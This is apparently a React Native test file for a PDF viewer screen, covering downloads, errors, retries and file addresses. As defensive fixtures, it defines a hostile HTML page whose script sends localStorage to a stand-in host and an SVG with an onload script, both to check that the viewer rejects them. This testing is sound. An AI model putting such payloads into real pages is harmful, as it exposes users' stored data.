import { OneSkyProvider } from '@korvo/components-mobile';
import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import React from 'react';
import { GestureHandlerRootView } from 'react-native-gesture-handler';
import {
  resetFakeDownloads,
  setFakeDownload,
  type FakeDownload,
} from '../../../../../jest/mocks/react-native-blob-util';
import { appTranslations } from '../../../foundations/translations';
import PDFViewerScreen from '../PDFViewerScreen';
import { pdfViewAddress } from '../viewAddress';

const URL = 'https://files.example.com/files/attachments/invoice.pdf';
const Root = createNativeStackNavigator();
// What a hostile service answers in place of the document: each would run its script wherever it is opened.
const PAGE = '<html><script>fetch("https://x.example/?" + JSON.stringify(localStorage))</script></html>';
const DRAWING = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>';

function openViewer(title: string, url = URL) {
  return render(
    <GestureHandlerRootView>
      <OneSkyProvider locale="en" appTranslations={appTranslations}>
        <NavigationContainer>
          <Root.Navigator screenOptions={{ animation: 'none' }}>
            <Root.Screen name="PDFViewerScreen" component={PDFViewerScreen} initialParams={{ url, title }} />
          </Root.Navigator>
        </NavigationContainer>
      </OneSkyProvider>
    </GestureHandlerRootView>,
  );
}

/** What the PDF view was asked to draw. */
async function drawnDocument() {
  const view = await screen.findByTestId('react-native-pdf');
  return view.props.source as { uri: string; cache: boolean };
}

beforeEach(() => resetFakeDownloads());

describe('the PDF viewer', () => {
  it.each`
    title                                   | uri
    ${'Invoice VE202306-001 Maison Dubois'} | ${'file:///documents/Invoice VE202306-001 Maison Dubois.pdf'}
    ${'statement.2024'}                     | ${'file:///documents/statement.pdf'}
  `('draws the document kept for "$title" from $uri, with its cache on', async ({ title, uri }) => {
    setFakeDownload(URL, { headers: { 'content-type': 'application/pdf' } });
    openViewer(title as string);
    expect(screen.getByText('File preview')).toBeOnTheScreen();
    expect(await drawnDocument()).toEqual({ uri, cache: true });
    expect(screen.queryByTestId('PDFViewerScreen-error')).toBeNull();
  });

  it('shows its indicator while the document downloads', async () => {
    setFakeDownload(URL, {});
    openViewer('Invoice');
    expect(screen.getByTestId('PDFViewerScreen-loading')).toBeOnTheScreen();
    await drawnDocument();
    expect(screen.queryByTestId('PDFViewerScreen-loading')).toBeNull();
  });

  it.each`
    failure                  | download
    ${'an unreachable host'} | ${undefined}
    ${'a refusal'}           | ${{ status: 404 }}
    ${'a lost connection'}   | ${{ fail: true }}
    ${'a page in its place'} | ${{ headers: { 'content-type': 'text/html' }, body: PAGE }}
    ${'a drawing'}           | ${{ headers: { 'content-type': 'image/svg+xml' }, body: DRAWING }}
    ${'plain text'}          | ${{ headers: { 'content-type': 'text/plain' }, body: 'Invoice 42' }}
  `(
    'says that the download failed after $failure, and draws the document once a retry succeeds',
    async ({ download }) => {
      if (download !== undefined) setFakeDownload(URL, download as FakeDownload);
      openViewer('Invoice');
      expect(await screen.findByText('An error occurred, please try again')).toBeOnTheScreen();
      expect(screen.getByText('Refresh')).toBeOnTheScreen();
      expect(screen.queryByTestId('react-native-pdf')).toBeNull();

      setFakeDownload(URL, {});
      const retry = screen.getByTestId('PDFViewerScreen-retry');
      // The kit's button takes no press for a moment after it appears.
      await waitFor(() => expect(retry.props.accessibilityState?.disabled).not.toBe(true));
      fireEvent.press(retry);
      expect((await drawnDocument()).uri).toBe('file:///documents/Invoice.pdf');
      expect(screen.queryByText('An error occurred, please try again')).toBeNull();
    },
  );
});

describe('pdfViewAddress', () => {
  it.each`
    path                                             | address
    ${'/data/user/0/app/files/Invoice.pdf'}          | ${'file:///data/user/0/app/files/Invoice.pdf'}
    ${'/var/mobile/Containers/Data/Documents/a.pdf'} | ${'file:///var/mobile/Containers/Data/Documents/a.pdf'}
    ${'blob:http://127.0.0.1:4173/5c3e6f1a'}         | ${'blob:http://127.0.0.1:4173/5c3e6f1a'}
  `('draws $path from $address', ({ path, address }) => {
    expect(pdfViewAddress(path as string)).toBe(address);
  });
});
